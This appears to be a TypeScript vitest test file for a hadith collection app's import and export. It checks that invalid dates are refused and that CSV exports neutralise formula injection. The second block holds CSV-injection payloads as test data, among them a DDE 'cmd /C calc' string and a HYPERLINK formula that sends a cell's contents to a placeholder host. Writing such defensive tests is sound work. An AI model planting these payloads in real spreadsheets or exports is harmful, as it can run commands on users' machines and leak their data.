// Imports a careless or hostile operator's file could bring: dates the app cannot read, and the rest
// of what a store must never hold.
import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, afterEach, describe, expect, it } from 'vitest';
import { DateTime } from '../../src/core/date-time';
import { Hadith } from '../../src/models/hadith';
import { InvalidRecord } from '../record-checks';
import type { HadithJson } from '../records';
import type { ServiceStore } from '../service-store';
import { hadith, openStoreOf, storeCases } from '../test-helpers';
import { csvHeader, csvLine, parseCsv } from './hadith-format';
import { exportCollection, importCollection } from './import';

const tmp = mkdtempSync(join(tmpdir(), 'kalvoro-hostile-import-'));
afterAll(() => rmSync(tmp, { recursive: true, force: true }));

const opened: ServiceStore[] = [];
async function store(kind = storeCases()[0]): Promise<ServiceStore> {
  const data = await openStoreOf(kind);
  opened.push(data);
  return data;
}
afterEach(async () => {
  while (opened.length) await opened.pop()?.close();
});

const good = hadith({ id: 'baik' });

async function stored(data: ServiceStore): Promise<HadithJson[]> {
  const out: HadithJson[] = [];
  for await (const h of data.allHadith()) out.push(h);
  return out;
}

// Dates as an operator's file might hold them: impossible days, times and zones, and years past
// what a device can hold.
const UNREADABLE_DATES = [
  ['31 February', '2024-02-31T00:00:00Z'],
  ['29 February of a common year', '2023-02-29T10:00:00Z'],
  ['31 April', '2024-04-31'],
  ['month 13', '2024-13-01T00:00:00Z'],
  ['month 0', '2024-00-10T00:00:00Z'],
  ['day 0', '2024-01-00T00:00:00Z'],
  ['hour 24', '2024-01-01T24:00:00Z'],
  ['minute 60', '2024-01-01T23:60:00Z'],
  ['a leap second', '2016-12-31T23:59:60Z'],
  ['a zone of +24:00', '2024-01-01T10:00:00+24:00'],
  ['a zone of +05:60', '2024-01-01T10:00:00+05:60'],
  ['a year past what a device holds', '+275760-09-14T00:00:00Z'],
  ['a one-digit month', '2024-1-05'],
  ['a bare T', '2024-01-05T'],
  ['a fraction without digits', '2024-01-05T10:00:00.Z'],
  ['two zones', '2024-01-05T10:00:00ZZ'],
  ['a leading space', ' 2024-01-05T10:00:00Z'],
] as const;

const READABLE_DATES = [
  ['UTC with milliseconds', '2024-03-01T10:00:00.000Z'],
  ['an offset', '2024-03-01T10:00:00+08:00'],
  ['29 February of a leap year', '2024-02-29T00:00:00Z'],
  ['a date alone', '2024-03-01'],
  ['no dashes or colons', '20240301T100000Z'],
  ['a space for the T', '2024-03-01 10:00:00'],
  ['nine fraction digits', '2024-03-01T10:00:00.123456789Z'],
] as const;

describe('dates the app cannot read', () => {
  it.each(UNREADABLE_DATES)('%s (%s) are refused at import, with line and field', async (_, date) => {
    const data = await store();
    for (const field of ['created_at', 'updated_at'] as const) {
      const bad = JSON.stringify(hadith({ id: 'buruk', [field]: date }));
      const result = await importCollection(data, `${JSON.stringify(good)}\n${bad}\n`, { format: 'jsonl' });
      expect(result.errors).toEqual([{ line: 2, field, message: expect.stringMatching(/ISO 8601.*the app can read/) }]);
      expect(await data.hadithCount()).toBe(0);
    }
    // The app's reader refuses it too: the service follows the app, not a rule of its own.
    expect(() => Hadith.fromJson({ id: 'x', created_at: date })).toThrow();
  });

  it.each(UNREADABLE_DATES)('%s (%s) are refused in a CSV file too', async (_, date) => {
    const data = await store();
    const placeholder = '2000-01-01T00:00:00Z';
    const csv =
      csvHeader() +
      csvLine(good) +
      csvLine(hadith({ id: 'buruk', created_at: placeholder })).replace(placeholder, date);
    const result = await importCollection(data, csv, { format: 'csv' });
    expect(result.errors).toEqual([{ line: 3, field: 'created_at', message: expect.stringMatching(/app can read/) }]);
  });

  it.each(READABLE_DATES)('%s (%s) are imported, and the app reads them back', async (_, date) => {
    const data = await store();
    const result = await importCollection(data, `${JSON.stringify(hadith({ id: 'baik', updated_at: date }))}\n`, {
      format: 'jsonl',
    });
    expect(result.errors).toEqual([]);
    const [kept] = await stored(data);
    expect(Hadith.fromJson(kept).updatedAt).toEqual(DateTime.parse(date));
  });

  it('refuses a zone-less time that a device west of this one could not hold', async () => {
    // Read here (UTC+8) it is the last day a device can hold; read in UTC-10 it is past it.
    const data = await store();
    const result = await importCollection(
      data,
      `${JSON.stringify(hadith({ id: 'hujung', created_at: '+275760-09-13T00:00:00' }))}\n`,
      { format: 'jsonl' },
    );
    expect(result.errors).toEqual([
      { line: 1, field: 'created_at', message: expect.stringMatching(/outside the dates a device can hold/) },
    ]);
  });

  it.each(storeCases())('the $name store itself refuses such a record, keeping what it held', async (kind) => {
    const data = await store(kind);
    await data.upsertHadith([good]);
    const write = data.upsertHadith([hadith({ id: 'lain' }), { ...good, created_at: '2024-02-31T00:00:00Z' }]);
    await expect(write).rejects.toBeInstanceOf(InvalidRecord);
    await expect(write).rejects.toThrow(/hadith baik: created_at/);
    const kept = await stored(data);
    expect(kept).toEqual([good]);
  });
});

describe('formulas in an exported CSV file', () => {
  const FORMULAS = [
    "=cmd|' /C calc'!A0",
    '=HYPERLINK("http://contoh.test/?d="&A1,"Klik")',
    '+1+1',
    '-2',
    '@SUM(1+1)',
    '\t=1+1',
    '\r=1+1',
    "'=1+1",
    "''-1",
  ];
  const records = FORMULAS.map((f, i) =>
    hadith({
      id: `f${i}`,
      slug: `formula-${i}`,
      title: f,
      malay_text: f,
      chapters: [f, 'Biasa'],
      classification: { name: f, definition: null, color_code: null },
      created_by: f,
    }),
  );

  it('are written as text a spreadsheet will not run, and come back byte for byte', async () => {
    const first = await store();
    await first.upsertHadith(records);
    const file = join(tmp, 'formulas.csv');
    await exportCollection(first, file, 'csv');
    const exported = readFileSync(file, 'utf8');
    for (const row of parseCsv(exported).slice(1))
      for (const cell of row.cells) expect(cell.value).not.toMatch(/^[=+\-@\t\r]/);

    const second = await store();
    const result = await importCollection(second, exported, { format: 'csv' });
    expect(result.errors).toEqual([]);
    expect(await stored(second)).toEqual(records);
    const again = join(tmp, 'formulas-again.csv');
    await exportCollection(second, again, 'csv');
    expect(readFileSync(again, 'utf8')).toBe(exported);
  });

  it('keep an ordinary leading apostrophe or minus inside a text as it is', async () => {
    const plain = hadith({ id: 'p', title: "'Petikan' dan 5-6", malay_text: 'a-b' });
    const line = csvLine(plain);
    expect(line).toContain(",'Petikan' dan 5-6,");
    const data = await store();
    expect((await importCollection(data, csvHeader() + line, { format: 'csv' })).errors).toEqual([]);
    expect(await stored(data)).toEqual([plain]);
  });
});
